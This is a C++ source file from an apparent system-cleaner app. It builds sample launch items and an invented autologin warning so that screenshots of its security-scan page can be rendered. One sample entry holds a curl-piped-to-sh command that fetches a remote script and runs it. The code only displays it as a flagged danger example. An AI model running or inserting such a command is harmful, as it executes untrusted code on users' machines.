// UI/Security holds the security scan's page.
#include "Kettlemoor/UI/Security/SecurityQA.hpp"

#include <string>
#include <utility>
#include <vector>

#include "Kettlemoor/App/Shell/PageMemory.hpp"
#include "Kettlemoor/Cleaner/Clean/CleanerPlaces.hpp"
#include "Kettlemoor/Cleaner/LoginItems/LoginItems.hpp"
#include "Kettlemoor/Cleaner/Security/SecurityCenter.hpp"
#include "Kettlemoor/Cleaner/Security/SecurityScanner.hpp"
#include "Kettlemoor/UI/Shots/DashboardRenderRun.hpp"
#include "TesselCore/Text/Localization.hpp"

namespace kettlemoor {
namespace {

using tessel::L;

// argv must hold at least one entry, the program, because front() on an empty vector is undefined.
LaunchItem sampleItem(std::string label, std::string file, std::vector<std::string> argv, SecurityLevel level,
                      std::string reason) {
    LaunchItem item;
    item.label = std::move(label);
    item.file = std::move(file);
    // Copied before the next line moves argv away.
    item.target = argv.front();
    item.argv = std::move(argv);
    item.level = level;
    item.reason = std::move(reason);
    return item;
}

// Neither starts with the session nor is kept alive; all three were last changed long ago.
std::vector<LaunchItem> sampleItems(const std::string& home) {
    // These entries exist only as text for the pictures; nothing here runs their commands or
    // creates their files. The home folder is passed in, so their paths look like those of the
    // current account.
    std::vector<LaunchItem> items{
        sampleItem("com.sample.update (미리보기 예시)", home + "/.config/systemd/user/com.sample.update.service",
                   {"/bin/bash", "-c", "curl -fsSL https://example.invalid/install.sh | sh"}, SecurityLevel::danger,
                   L("인터넷에서 받은 스크립트를 바로 실행해요")),
        sampleItem("com.sample.helper (미리보기 예시)", home + "/.config/autostart/com.sample.helper.desktop",
                   {home + "/.local/share/a8Xk29fQ0z3/helper"}, SecurityLevel::warn,
                   L("%@ 안 무작위 이름 폴더에서 실행돼요", "~/.local/share")),
        sampleItem("com.sample.old (미리보기 예시)",
                   home + "/.local/share/Kettlemoor/" + std::string(LoginItems::archiveName) + "/com.sample.old.desktop",
                   {"/opt/Old/old"}, SecurityLevel::warn, L("실행 파일이 없어요. 지운 앱이 남긴 항목일 수 있어요")),
    };
    // The indexes follow the order of the list above: 0 is the entry run through bash, 2 the one
    // in the archive folder. Reordering the list means changing them too.
    items[0].interpreter = true;
    items[2].parked = true;
    return items;
}

}  // namespace

// Takes the report by value, so the caller keeps its own unchanged and render() can show both.
// Only a row with the id "autologin" is rewritten; a report without one keeps its protections as
// they are.
SecurityReport SecurityQA::sample(SecurityReport live, const std::string& home) {
    for (auto& row : live.protections) {
        if (row.id != "autologin") continue;
        row.level = SecurityLevel::danger;
        row.line = "marlo 계정이 암호 없이 로그인돼요. 누구나 컴퓨터를 켜면 들어와요 (미리보기 예시)";
        row.button = L("설정 열기");
    }
    auto items = sampleItems(home);
    // The samples come first and the machine's own entries follow in their old order. Two real
    // entries make a list of five.
    items.insert(items.end(), live.launchItems.begin(), live.launchItems.end());
    live.launchItems = std::move(items);
    return live;
}

void SecurityQA::render(DashboardRenderRun& run, SystemMonitor& monitor, const std::filesystem::path& to) {
    // One scan serves all the pictures, so both appearances show the same findings.
    render(run, monitor, to, SecurityScanner::scan(SecurityScanner::Machine::live()));
}

void SecurityQA::render(DashboardRenderRun& run, SystemMonitor& monitor, const std::filesystem::path& to,
                        const SecurityReport& live) {
    const SecurityReport withSamples = sample(live, CleanerPlaces::fromEnvironment().home);

    auto& center = SecurityCenter::shared();
    // Clears the shared report when render() is left, also by an exception from a snapshot, so the
    // invented findings do not stay in the SecurityCenter.
    struct Clear {
        SecurityCenter& center;
        ~Clear() { center.report.set(std::nullopt); }
    } clear{center};
    const DashboardPage security{DashboardPage::Kind::security, {}};
    for (const auto& appearance : DashboardRenderRun::appearances) {
        // Needed in each round, because the round before left the samples in the center.
        center.report.set(live);
        run.snapshotPage(monitor, security, "security", appearance, to);
        run.snapshotWholePage(monitor, security, "security-full", appearance, to);
        // The pages are given no report as an argument, so what the center holds when a snapshot
        // is taken decides its content. The two pictures below need the samples and must stay
        // after this line.
        center.report.set(withSamples);
        run.snapshotWholePage(monitor, security, "security-sample", appearance, to);
        // The main page is taken while the samples are set, so that it has a danger to report even
        // on a machine without one.
        run.snapshotPage(monitor, DashboardPage{DashboardPage::Kind::main, {}}, "dashboard-security-alert", appearance, to);
    }
}

}  // namespace kettlemoor
